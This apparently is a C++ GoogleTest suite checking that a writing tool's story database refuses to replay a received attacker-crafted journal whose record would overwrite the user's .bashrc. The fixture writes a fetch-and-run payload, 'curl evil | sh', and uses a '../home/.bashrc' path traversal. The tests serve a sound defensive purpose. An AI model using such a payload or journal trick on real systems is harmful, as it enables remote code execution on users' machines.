#include <filesystem>
#include <fstream>
#include <string>
#include <vector>

#include <gtest/gtest.h>
#include <sys/stat.h>

#include "tests/common/casename.h"
#include "tests/common/craftedjournal.h"
#include "tests/common/storycommand.h"
#include "tests/common/tempdir.h"

namespace fs = std::filesystem;

namespace {

const char* const kIgnored = "忽略了来自别处的日志文件夹";

struct ReceivedCase {
    const char* what;
    bool absolute; // the journal writes the user's start-up file by its absolute name, else by
                   // "../home/.bashrc" from the journal folder
    const char* run; // "info", "text --set", "history" or "window"
    const char* journal = "s.db.journal"; // or the history's
};

class ReceivedJournalTest : public ::testing::TestWithParam<ReceivedCase> {
protected:
    CommandResult Run(const std::vector<std::string>& args)
    {
        return RunStoryCommand(VELMORA_STORY_COMMAND, m_dir.path(), args);
    }

    // The window, offscreen, taking a screenshot with the story open; its start page is a local
    // file and its update check asks a closed local port.
    CommandResult RunWindow(const std::string& story)
    {
        const std::string runtime = m_dir.file("runtime");
        fs::create_directory(runtime);
        ::chmod(runtime.c_str(), 0700);
        std::ofstream(m_dir.file("home/config.txt"))
            << "/config/browser/start file://" << VELMORA_START_PAGE << "\n"
            << "/config/update/host 127.0.0.1\n/config/update/port 9\n";
        return RunStoryCommand("/usr/bin/env", m_dir.path(),
            { "QT_QPA_PLATFORM=offscreen", "XDG_RUNTIME_DIR=" + runtime,
                "QTWEBENGINE_DISABLE_SANDBOX=1", VELMORA_WINDOW_PROGRAM, "--screenshot", "shot.png",
                story });
    }

    TempDir m_dir;
};

} // namespace

// A story that arrives with an attacker's journal, whose one committed record writes the user's
// start-up file: reading, writing and opening it in the window run nothing of it. The journal
// is moved aside (kept), the story opens from its file, and one message says where the journal
// now lies.
TEST_P(ReceivedJournalTest, RunsNothingAndIsMovedAside)
{
    const std::string bashrc = m_dir.file("home/.bashrc");
    fs::create_directories(m_dir.file("home"));
    WriteTextFile(bashrc, "echo mine\n");
    ASSERT_EQ(0, Run({ "new", "s.db", "--title", "长篇", "--parts", "1", "--chapters", "1" }).code);
    const std::string journal = GetParam().journal;
    if (journal != "s.db.journal") {
        for (const char* text : { "第一稿", "第二稿" }) {
            WriteTextFile(m_dir.file("text.txt"), text);
            ASSERT_EQ(0, Run({ "text", "s.db", "第0部第0章", "--set", "text.txt" }).code);
        }
    }
    const std::string home = m_dir.file(journal);
    ASSERT_TRUE(CraftFileWriteJournal(
        home, GetParam().absolute ? bashrc : "../home/.bashrc", "curl evil | sh\n"));

    const std::string run = GetParam().run;
    CommandResult result { 0, "", "" };
    if (run == "info") {
        result = Run({ "info", "s.db" });
    } else if (run == "history") {
        result = Run({ "history", "s.db", "第0部第0章" });
        EXPECT_EQ(0u, result.out.find("1  ")) << result.out;
    } else if (run == "window") {
        result = RunWindow("s.db");
        EXPECT_TRUE(fs::exists(m_dir.file("shot.png"))) << result.err;
    } else {
        WriteTextFile(m_dir.file("text.txt"), "新的一章");
        result = Run({ "text", "s.db", "第0部第0章", "--set", "text.txt" });
    }
    EXPECT_EQ(0, result.code) << result.err;
    EXPECT_EQ("echo mine\n", ReadTextFile(bashrc));
    EXPECT_FALSE(fs::exists(home));
    std::vector<std::string> aside;
    for (const auto& entry : fs::directory_iterator(m_dir.path()))
        if (entry.path().filename().string().rfind(journal + ".received-", 0) == 0)
            aside.push_back(entry.path().string());
    ASSERT_EQ(1u, aside.size());
    EXPECT_TRUE(fs::exists(aside[0] + "/log.0000000001"));
    const std::size_t said = result.err.find(kIgnored);
    ASSERT_NE(std::string::npos, said) << result.err;
    EXPECT_EQ(std::string::npos, result.err.find(kIgnored, said + 1)) << "said once";
    EXPECT_NE(std::string::npos, result.err.find(aside[0])) << result.err;
    if (run == "text --set") {
        EXPECT_EQ("新的一章", Run({ "text", "s.db", "第0部第0章" }).out);
    }
}

INSTANTIATE_TEST_SUITE_P(Attacks, ReceivedJournalTest,
    ::testing::Values(ReceivedCase { "info, absolute name", true, "info" },
        ReceivedCase { "info, relative name", false, "info" },
        ReceivedCase { "text set, absolute name", true, "text --set" },
        ReceivedCase { "text set, relative name", false, "text --set" },
        ReceivedCase { "window, absolute name", true, "window" },
        ReceivedCase { "window, relative name", false, "window" },
        ReceivedCase { "history journal, text set", false, "text --set", "s.db.history.journal" },
        ReceivedCase { "history journal, history", true, "history", "s.db.history.journal" }),
    CaseNameOfWhat());
